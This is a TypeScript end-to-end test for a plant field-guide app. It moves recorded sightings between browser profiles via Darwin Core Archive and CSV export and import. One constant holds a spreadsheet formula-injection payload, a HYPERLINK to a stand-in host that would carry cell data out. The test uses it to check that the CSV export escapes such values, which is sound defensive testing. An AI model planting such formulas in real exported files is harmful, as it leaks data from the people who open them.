/*
 * The notebook moving to a new phone: two sightings of one species with photographs recorded in one
 * browser profile, exported as a Darwin Core Archive, and imported into a second, empty profile,
 * where both come back with their photographs, positions and notes; importing again adds nothing.
 * On the way: what the app says you have seen, a catalogue name a spreadsheet would run exported
 * exactly in the archive and with an apostrophe in the CSV, a date next year refused, a file that
 * is no archive turned away, and a herbarium's archive from another program of which only the plant
 * of this guide comes in, as the herbarium's record.
 */
import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import { join } from 'node:path';
import { parse } from 'csv-parse/sync';
import { strFromU8, unzipSync } from 'fflate';
import { PNG } from 'pngjs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { startService, type RunningService } from '../../service/src/server';
import { sampleCatalogue } from '../../service/data/sample';
import { firstSync, waitForPath } from './app';
import { launchBrowser, watchPagePolicy } from './browser';
import { openFromDrawer } from './tour';
import { FOREIGN_ROWS, foreignArchive, HERBARIUM } from '../../app/src/testSupport/foreignArchive';

const root = fileURLToPath(new URL('../..', import.meta.url));
const HOSTILE_NAME = '=HYPERLINK("http://leak.invalid/?q="&A2,"Open")';

function photo(shade: number): Buffer {
  const png = new PNG({ width: 640, height: 480 });
  for (let i = 0; i < png.data.length; i += 4) png.data.set([shade, 140, 60, 255], i);
  return PNG.sync.write(png);
}

const services = (page: Page, fn: string) =>
  page.evaluate(`(async () => { const s = window.__sylvenna.services; return ${fn}; })()`) as Promise<any>;

describe('a notebook moved to another profile by its archive', () => {
  let service: RunningService;
  let browser: Browser;
  const contexts: BrowserContext[] = [];
  let speciesId: string;
  let archive: Buffer;
  /** Another species of the guide, by its name alone, as a herbarium's archive writes it. */
  let otherName: string;

  async function profile(): Promise<{ page: Page; violations: string[] }> {
    const context = await browser.newContext({
      serviceWorkers: 'allow',
      viewport: { width: 412, height: 860 },
      acceptDownloads: true,
      geolocation: { latitude: 46.520113, longitude: 7.954021, accuracy: 9 },
      permissions: ['geolocation'],
      timezoneId: 'Europe/Zurich',
    });
    contexts.push(context);
    const violations = await watchPagePolicy(context);
    const page = await context.newPage();
    await firstSync(page, service.url, 120000);
    return { page, violations };
  }

  async function record(page: Page, note: string, shade: number, when?: string) {
    await page.evaluate((id) => {
      const s = (window as any).__sylvenna.services;
      s.browse.searchedDone = true;
      s.nav.go(`/identifyMangroveDetail/${id}`);
    }, speciesId);
    await page.getByRole('button', { name: 'Record a sighting', exact: true }).click();
    await waitForPath(page, `/recordSighting/${speciesId}`);
    await expect.poll(() => page.getByLabel('Latitude').inputValue()).toBe('46.520113');
    const [chooser] = await Promise.all([
      page.waitForEvent('filechooser'),
      page.getByRole('button', { name: 'Choose from files' }).click(),
    ]);
    await chooser.setFiles({ name: `p${shade}.png`, mimeType: 'image/png', buffer: photo(shade) });
    await page.getByRole('img', { name: 'Photograph 1' }).waitFor();
    if (when) await page.getByLabel('Date and time').fill(when);
    await page.getByLabel('Note').fill(note);
    await page.getByRole('button', { name: 'Save', exact: true }).click();
    await waitForPath(page, '/sightings');
  }

  async function importFile(page: Page, file: { name: string; mimeType: string; buffer: Buffer }) {
    const [chooser] = await Promise.all([
      page.waitForEvent('filechooser'),
      page.getByRole('button', { name: 'Import', exact: true }).click(),
    ]);
    await chooser.setFiles(file);
  }

  beforeAll(async () => {
    const source = sampleCatalogue({ speciesCount: 12, imageKB: 1 });
    // A species whose names a spreadsheet would run as formulas.
    source.species[0].fields = { ...source.species[0].fields, scientificName: HOSTILE_NAME, commonName: '+SUM(1,2)' };
    speciesId = String(source.species[0].id);
    otherName = String(source.species[1].fields.scientificNameAlone ?? '').replace(/<[^>]+>/g, '');
    service = await startService({
      memory: true,
      port: 0,
      clientToken: process.env.CLIENT_TOKEN!,
      staticDir: join(root, 'dist'),
      rateLimits: false,
    });
    service.store.importCatalogue(source);
    browser = await launchBrowser();
  }, 60000);
  afterAll(async () => {
    for (const c of contexts) await c.close();
    await browser?.close();
    await service?.close();
  });

  it('records two sightings of one species, says it was seen, and exports them as an archive', async () => {
    const { page, violations } = await profile();
    await record(page, 'First, by the stream', 60, '2026-06-14T09:30');
    // A date next year is refused, and says why.
    await page.evaluate((id) => (window as any).__sylvenna.services.nav.go(`/recordSighting/${id}`), speciesId);
    const next = `${new Date().getFullYear() + 1}-06-01T10:00`;
    await page.getByLabel('Date and time').fill(next);
    await page.getByRole('button', { name: 'Save', exact: true }).click();
    await page.getByText('This date lies in the future: a sighting can be dated at most one day ahead of now.').waitFor();
    await record(page, 'Second, "on scree", Ледник', 200, '2026-07-02T11:00');

    await expect.poll(() => page.getByText(/^\d+ of 12 species seen$/).textContent()).toBe('1 of 12 species seen');
    // The species page says so, and leads to those sightings.
    await page.evaluate((id) => {
      const s = (window as any).__sylvenna.services;
      s.browse.searchedDone = true;
      s.nav.go(`/identifyMangroveDetail/${id}`);
    }, speciesId);
    await page.getByRole('button', { name: 'Seen 2 times, last on 2 Jul 2026' }).click();
    await waitForPath(page, `/sightings/of/${speciesId}`);
    await expect.poll(() => page.getByRole('list', { name: 'Sightings' }).getByRole('button').count()).toBe(2);
    // The species list marks it, in words a screen reader reads.
    await page.evaluate(() => (window as any).__sylvenna.services.nav.go('/home'));
    await page.getByRole('button', { name: 'Search', exact: true }).click();
    // By its common name: its scientific name is the formula.
    await page.getByRole('searchbox').fill('SUM');
    const row = page.locator(`.species-row[data-plant-id="${speciesId}"]`);
    await expect.poll(async () => (await row.getByRole('button').textContent()) ?? '').toContain('Seen');
    expect(await page.locator('.species-row-seen').count()).toBe(1);

    await openFromDrawer(page, 'My sightings', '/sightings');
    await page.getByRole('button', { name: 'Export', exact: true }).click();
    await page.getByRole('button', { name: 'Darwin Core Archive (ZIP)', exact: true }).click();
    const settings = page.getByRole('dialog', { name: 'Archive settings' });
    await settings.getByLabel('Your name').fill('Ana Šimić');
    const [download] = await Promise.all([page.waitForEvent('download'), settings.getByRole('button', { name: 'Save' }).click()]);
    archive = readFileSync((await download.path())!);
    const entries = unzipSync(new Uint8Array(archive));
    const rows = parse(strFromU8(entries['occurrence.txt']), { columns: true }) as Record<string, string>[];
    expect(rows.map((r) => [r.scientificName, r.vernacularName, r.recordedBy])).toEqual([
      [HOSTILE_NAME, '+SUM(1,2)', 'Ana Šimić'],
      [HOSTILE_NAME, '+SUM(1,2)', 'Ana Šimić'],
    ]);
    await page.getByRole('button', { name: 'Export', exact: true }).click();
    const [csvDownload] = await Promise.all([
      page.waitForEvent('download'),
      page.getByRole('button', { name: 'Darwin Core CSV', exact: true }).click(),
    ]);
    const csv = readFileSync((await csvDownload.path())!, 'utf8');
    expect((parse(csv, { columns: true, bom: true }) as Record<string, string>[])[0].scientificName).toBe(`'${HOSTILE_NAME}`);
    expect(violations).toEqual([]);
  }, 240000);

  it('imports into a second, empty profile with the photographs, positions and notes; again, adds nothing', async () => {
    const { page, violations } = await profile();
    await openFromDrawer(page, 'My sightings', '/sightings');
    await page.getByText('No sightings yet', { exact: false }).waitFor();
    // A file that is no archive is turned away, and the notebook stays empty.
    await importFile(page, { name: 'notes.zip', mimeType: 'application/zip', buffer: Buffer.from('not a zip') });
    const refusal = page.getByRole('alertdialog').filter({ hasText: 'This file is not a ZIP archive.' });
    await refusal.getByRole('button', { name: 'Ok' }).click();
    expect(await services(page, 's.notebook.list()')).toEqual([]);

    await importFile(page, { name: 'sightings.zip', mimeType: 'application/zip', buffer: archive });
    const summary = page.getByRole('alertdialog', { name: 'Import sightings' });
    await summary.getByText('2 sightings, 2 new, 0 already here').waitFor();
    await summary.getByRole('button', { name: 'Import 2' }).click();
    await page.getByText('2 sightings added').waitFor();
    const rows = page.getByRole('list', { name: 'Sightings' }).getByRole('button');
    await expect.poll(() => rows.count()).toBe(2);
    for (const r of await rows.all()) {
      expect(await r.innerText()).toContain('46.52011, 7.95402 (± 9 m)');
      expect(
        await r.locator('img').evaluate(async (img: HTMLImageElement) => {
          await img.decode();
          return img.naturalWidth;
        }),
      ).toBeGreaterThan(0);
    }
    const list = await services(page, 's.notebook.list()');
    expect(list.map((s: any) => [s.remarks, s.photoCount, s.latitude, s.longitude, s.plantId])).toEqual([
      ['Second, "on scree", Ледник', 1, 46.520113, 7.954021, speciesId],
      ['First, by the stream', 1, 46.520113, 7.954021, speciesId],
    ]);
    const photos = await services(page, `s.notebook.photos(${JSON.stringify(list[0].occurrenceID)})`);
    expect(photos.map((p: any) => [p.width, p.height])).toEqual([[640, 480]]);
    await expect.poll(() => page.getByText(/^\d+ of 12 species seen$/).textContent()).toBe('1 of 12 species seen');

    await importFile(page, { name: 'sightings.zip', mimeType: 'application/zip', buffer: archive });
    await summary.getByText('2 sightings, 0 new, 2 already here').waitFor();
    await summary.getByRole('button', { name: 'Close' }).click();
    expect((await services(page, 's.notebook.list()')).length).toBe(2);

    // A herbarium's archive as GBIF's publishing tool writes it: the plant of this guide comes in as the
    // herbarium's record, the bird stays out, and a specimen is no sighting of one's own.
    const specimen = ['KLB:1', 'PreservedSpecimen', '2006-01-02', otherName, '', 'J. Vask', 'KLB', '46.51', '7.93'];
    await importFile(page, {
      name: 'herbarium.zip',
      mimeType: 'application/zip',
      buffer: Buffer.from(foreignArchive([specimen, FOREIGN_ROWS[1]])),
    });
    await summary.getByText('2 occurrences: 1 of a species in this guide, new; 1 skipped, not in this guide').waitFor();
    await summary.getByRole('button', { name: 'Import 1' }).click();
    await page.getByText(`From ${HERBARIUM}`).waitFor();
    await expect.poll(() => rows.count()).toBe(3);
    expect(await page.getByText(/^\d+ of 12 species seen$/).textContent()).toBe('1 of 12 species seen');
    const kept = (await services(page, 's.notebook.list()')).find((x: any) => x.occurrenceID === 'KLB:1');
    expect([kept.eventDate, kept.source.basisOfRecord, kept.source.recordedBy]).toEqual(['2006-01-02', 'PreservedSpecimen', 'J. Vask']);
    expect(violations).toEqual([]);
  }, 240000);
});
